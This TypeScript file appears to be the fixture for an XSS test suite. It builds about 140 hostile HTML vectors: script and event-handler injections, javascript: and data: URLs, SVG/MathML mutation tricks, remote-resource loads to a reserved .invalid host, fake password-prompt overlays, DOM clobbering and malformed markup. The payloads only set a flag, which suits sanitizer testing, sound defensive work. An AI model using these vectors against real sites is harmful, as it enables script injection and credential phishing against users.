/**
 * Hostile markup for the XSS suite. Each vector is built for one case from `js`, a
 * statement that sets the global flag to the case's tag (so a hit names its case), and
 * `remote`, an address on a host the app must never reach (its path names the case).
 */
export interface Vector {
  /**
   * Position of the vector in the table, counted from 1 and padded to three digits: the first
   * script tag is v001, and the first event handler, after sixteen script vectors, is v017. The
   * fixed width matters because the suite finds the owner of an event by searching the event for a
   * case's tag. With plain numbers, the tag ending in v1 would also be found in an event of v17.
   */
  readonly id: string;
  /**
   * Heading of the group the vector is listed under, such as 'SVG and MathML'. The suite makes its
   * cases and tags from id and build alone, so rewording a heading changes no case.
   */
  readonly kind: string;
  /**
   * Returns the finished markup for one case. The statement is pasted in unescaped, inside double
   * quotes, single quotes or an unquoted attribute, so it must contain no quote mark, space or
   * angle bracket. The address gets endings such as .png or .html appended directly, so it must
   * not end in a slash or carry a query.
   */
  readonly build: (js: string, remote: string) => string;
}

/**
 * The .invalid top-level domain is reserved and never resolves, so a request that got past the
 * suite's blocking would still find no server. One vector under 'remote resources' spells the host
 * out again to form a protocol-relative URL, taking just the last path segment from the address it
 * is given, so both places must change together.
 */
export const REMOTE_ORIGIN = 'http://xss-remote.invalid';

/**
 * Encodes a whole inner document for a ;base64 data: URL. The tag is not readable in the encoded
 * form, so an event that repeats just such a URL names no case and counts against every case of
 * its test. A payload that runs still names its case through the flag.
 */
const base64 = (text: string) => Buffer.from(text, 'utf8').toString('base64');
/**
 * Writes each character as a hexadecimal reference: t becomes &#x74; and a full stop becomes
 * &#x2e;. An HTML parser decodes references inside attribute values, so a handler written this way
 * receives the original statement. Array.from walks by code point, so a character outside the
 * basic plane gives one reference instead of two surrogate halves.
 */
const entities = (text: string) =>
  Array.from(text, (c) => `&#x${c.codePointAt(0)!.toString(16)};`).join('');

/**
 * Same signature as build in Vector. A builder declares just what it uses: script payloads take
 * the statement, loading payloads take the address as second argument, and fixed markup takes
 * neither. Fixed markup carries no tag, so it is judged by what the field shows, and an event it
 * causes counts against the whole test.
 */
type Build = (js: string, remote: string) => string;

const table: [string, Build[]][] = [
  [
    'script tags',
    [
      (j) => `<script>${j}</script>`,
      (j) => `<SCRIPT>${j}</SCRIPT>`,
      (_, r) => `<script src="${r}.js"></script>`,
      (j) => `<script type="module">${j}</script>`,
      (j) => `<scr<script>ipt>${j}</scr</script>ipt>`,
      (j) => `<<script>${j}//<</script>`,
      (j) => `<script\ttype="text/javascript">${j}</script>`,
      (j) => `<script>${j}</script`,
      (j) => `<script>/*</script><img src=x onerror="${j}">*/</script>`,
      (j) => `<noscript><p title="</noscript><img src=x onerror=${j}>"></noscript>`,
      (j) => `<textarea><script>${j}</script></textarea>`,
      (j) => `<title><img src=x onerror="${j}"></title>`,
      (j) => `<template><script>${j}</script></template>`,
      (j) => `<xmp><img src=x onerror="${j}"></xmp>`,
      (j) => `<noembed><img src=x onerror="${j}"></noembed>`,
      (j) => `</script><script>${j}</script>`,
    ],
  ],
  [
    'event-handler attributes',
    [
      (j) => `<img src=x onerror="${j}">`,
      (j) => `<img src=x onerror=${j}>`,
      (j) => `<IMG SRC=x ONERROR="${j}">`,
      (j) => `<img/src=x/onerror="${j}">`,
      (j) => `<img src=x onerror\n="${j}">`,
      (j) => `<img src="x" onerror="${j}"/>`,
      (j) => `<img src=x onerror="${entities(j)}">`,
      (j) => `<img src="x" alt="${j}" onerror="eval(this.alt)">`,
      (j) => `<body onload="${j}">`,
      (j) => `<div onmouseover="${j}">hover here</div>`,
      (j) => `<p onclick="${j}">tap here</p>`,
      (j) => `<input autofocus onfocus="${j}">`,
      (j) => `<select autofocus onfocus="${j}"><option>x</option></select>`,
      (j) => `<textarea autofocus onfocus="${j}"></textarea>`,
      (j) => `<a href="#" autofocus onfocus="${j}">focus</a>`,
      (j) => `<details open ontoggle="${j}"><summary>s</summary></details>`,
      (j) => `<video><source onerror="${j}"></video>`,
      (j) => `<audio src=x onerror="${j}"></audio>`,
      (j) => `<marquee onstart="${j}">m</marquee>`,
      (j) => `<div style="animation:spin 1s" onanimationstart="${j}">a</div>`,
      (j) => `<iframe onload="${j}"></iframe>`,
      (j) => `<object data="x" onerror="${j}"></object>`,
      (j) => `<frameset onload="${j}"></frameset>`,
      (j) => `<x onclick="${j}">custom element</x>`,
      (j) => `<ion-button onclick="${j}">ionic button</ion-button>`,
      (j) => `<isindex type=image src=1 onerror="${j}">`,
    ],
  ],
  [
    'javascript: and data: URLs',
    [
      (j) => `<a href="javascript:${j}">tap</a>`,
      (j) => `<a href="JaVaScRiPt:${j}">tap</a>`,
      (j) => `<a href=" javascript:${j}">tap</a>`,
      (j) => `<a href="java&#x09;script:${j}">tap</a>`,
      (j) => `<a href="&#106;avascript:${j}">tap</a>`,
      (j) => `<a href="javascript&colon;${j}">tap</a>`,
      (j) => `<a href="\u0001javascript:${j}">tap</a>`,
      (j) => `<a href="data:text/html,<script>${j}</script>">tap</a>`,
      (j) => `<a href="data:text/html;base64,${base64(`<script>${j}</script>`)}">tap</a>`,
      () => `<a href="vbscript:msgbox(1)">tap</a>`,
      (j) => `<map name="m"><area shape="rect" coords="0,0,9,9" href="javascript:${j}"></map>`,
      (j) => `<img src="javascript:${j}">`,
      (j) => `<form><button formaction="javascript:${j}">go</button></form>`,
      (j) =>
        `<img src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='${j}'/>">`,
      (j) =>
        `<img src="data:image/svg+xml;base64,${base64(`<svg xmlns="http://www.w3.org/2000/svg"><script>${j}</script></svg>`)}">`,
    ],
  ],
  [
    'SVG and MathML',
    [
      (j) => `<svg onload="${j}"></svg>`,
      (j) => `<svg/onload=${j}>`,
      (j) => `<svg><animate onbegin="${j}" attributeName="x" dur="1s"/></svg>`,
      (j) => `<svg><set onbegin="${j}" attributeName="x" to="1"/></svg>`,
      (j) => `<svg><script>${j}</script></svg>`,
      (j) => `<svg><script href="data:,${j}"></script></svg>`,
      (j) => `<svg><a xlink:href="javascript:${j}"><text y="20">tap</text></a></svg>`,
      (j) =>
        `<svg><a><animate attributeName="href" values="javascript:${j}"/><text y="20">tap</text></a></svg>`,
      (j) => `<svg><foreignObject><img src=x onerror="${j}"></foreignObject></svg>`,
      (j) => `<svg><style><img src=x onerror="${j}"></style></svg>`,
      (j) => `<svg></p><style><a id="</style><img src=1 onerror=${j}>">`,
      (_, r) => `<svg><image href="${r}.png"/></svg>`,
      (_, r) => `<svg><filter><feImage href="${r}.png"/></filter></svg>`,
      (j) => `<math><mtext><table><mglyph><style><img src=x onerror="${j}">`,
      (j) => `<math href="javascript:${j}">tap</math>`,
      (j) =>
        `<math><maction actiontype="statusline" xlink:href="javascript:${j}">tap</maction></math>`,
      (j) => `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${j}>`,
      (j) => `<math><mi xlink:href="data:x,<script>${j}</script>">tap</mi></math>`,
    ],
  ],
  [
    'frames, objects and embeds',
    [
      (j) => `<iframe src="javascript:${j}"></iframe>`,
      (j) => `<iframe src="data:text/html,<script>${j}</script>"></iframe>`,
      (j) => `<iframe srcdoc="<script>${j}</script>"></iframe>`,
      (j) => `<iframe srcdoc="&lt;img src=x onerror=${j}&gt;"></iframe>`,
      (_, r) => `<iframe src="${r}.html"></iframe>`,
      (_, r) => `<iframe srcdoc="<img src=${r}.png>"></iframe>`,
      (j) => `<embed src="javascript:${j}">`,
      (_, r) => `<embed src="${r}.swf">`,
      (j) => `<object data="javascript:${j}"></object>`,
      (j) => `<object data="data:text/html,<script>${j}</script>"></object>`,
      (_, r) => `<object data="${r}.html"></object>`,
    ],
  ],
  [
    'remote resources',
    [
      (_, r) => `<img src="${r}.png">`,
      (_, r) => `<img src="//xss-remote.invalid/${r.split('/').pop()}.png">`,
      (_, r) => `<img srcset="${r}.png 1x" alt="a">`,
      (_, r) => `<picture><source srcset="${r}.png"><img alt="p"></picture>`,
      (_, r) => `<video poster="${r}.png"></video>`,
      (_, r) => `<video src="${r}.mp4" autoplay muted></video>`,
      (_, r) => `<audio src="${r}.mp3" autoplay></audio>`,
      (_, r) => `<video><track src="${r}.vtt" default></video>`,
      (_, r) => `<table background="${r}.png"><tr><td>cell</td></tr></table>`,
      (_, r) => `<input type="image" src="${r}.png">`,
      (_, r) => `<link rel="stylesheet" href="${r}.css">`,
      (_, r) => `<link rel="prefetch" href="${r}">`,
      (_, r) => `<a href="${r}" ping="${r}.ping">plain link</a>`,
    ],
  ],
  [
    '<base>, <meta http-equiv> and <form action>',
    [
      (_, r) => `<base href="${r}/">`,
      (j) => `<base href="javascript:${j}//">`,
      (j) => `<meta http-equiv="refresh" content="0;url=javascript:${j}">`,
      (_, r) => `<meta http-equiv="refresh" content="0;url=${r}">`,
      () => `<meta http-equiv="Content-Security-Policy" content="default-src *">`,
      () => `<meta http-equiv="set-cookie" content="xss=1">`,
      (_, r) => `<form action="${r}"><input name="q" value="1"><button>go</button></form>`,
      (j) => `<form action="javascript:${j}"><input type="submit" value="go"></form>`,
      (j) => `<button form="f" formaction="javascript:${j}">go</button>`,
      (j) => `<isindex action="javascript:${j}" type="submit">`,
    ],
  ],
  [
    'style-based tricks',
    [
      (_, r) => `<div style="background:url(${r}.png)">bg</div>`,
      (_, r) => `<style>@import '${r}.css';</style>`,
      (_, r) => `<style>body{background:url(${r}.png)}</style>`,
      (j) => `<div style="width:expression(${j})">ie</div>`,
      () =>
        `<div style="position:fixed;inset:0;z-index:99999;background:#fff">Session expired, sign in again</div>`,
      () => `<div class="ion-page">covers the screen</div>`,
      () => `<style>*{display:none !important}</style>`,
      (_, r) => `<svg><style>@import url(${r}.css)</style></svg>`,
      (_, r) => `<font face="x" style="behavior:url(${r}.htc)">font</font>`,
      (_, r) => `<div style="background-image:image-set('${r}.png' 1x)">set</div>`,
      () => `<dialog open>Your session ended. Enter your password:</dialog>`,
      () => `<span tabindex="1" accesskey="s">steals focus</span>`,
    ],
  ],
  [
    'broken markup',
    [
      (j) => `<img src=x onerror="${j}"`,
      (j) => `<<img src=x onerror="${j}">>`,
      (j) => `<img """><script>${j}</script>">`,
      (j) => `<a href="javascript:${j}"`,
      (j) => `<!--<img src=x onerror="${j}">-->`,
      (j) => `<!--><img src=x onerror="${j}">-->`,
      (j) => `<![CDATA[><img src=x onerror="${j}">]]>`,
      (j) => `<?xml ><img src=x onerror="${j}">?>`,
      (j) => `</p><img src=x onerror="${j}"><p>`,
      (j) => `<div title="a</div><img src=x onerror=${j}>">`,
      (j) => `<img src="x\u0000" onerror="${j}">`,
      (j) => `<scri\u0000pt>${j}</scri\u0000pt>`,
      (j) => `"><img src=x onerror="${j}">`,
      (j) => `'><script>${j}</script>`,
      (j) => `</textarea><script>${j}</script>`,
      (j) => `</title><script>${j}</script>`,
      (j) => `{{constructor.constructor("${j}")()}}`,
      () => `<a id="__xss" name="__xss">clobbers a global</a>`,
      () => `<form name="body"><input name="appendChild"></form>`,
      () => `<img name="getElementById" alt="clobber">`,
      () => `<a href="https://quorvel.example/" target="_self">same-window link</a>`,
      (j) => `<details open><summary>s</summary><img src=x onerror="${j}"></details>`,
    ],
  ],
];

/**
 * Flattening comes before numbering, so the index runs on across groups instead of restarting in
 * each. The sixteen builders of the first group get indexes 0 to 15, and the first builder of the
 * next group has index 16 and becomes v017. Three digits keep ids equally long up to 999 vectors;
 * past that, v100 would also be found inside v1000.
 */
export const VECTORS: readonly Vector[] = table
  .flatMap(([kind, builds]) => builds.map((build) => ({ kind, build })))
  .map(({ kind, build }, index) => ({ id: `v${String(index + 1).padStart(3, '0')}`, kind, build }));
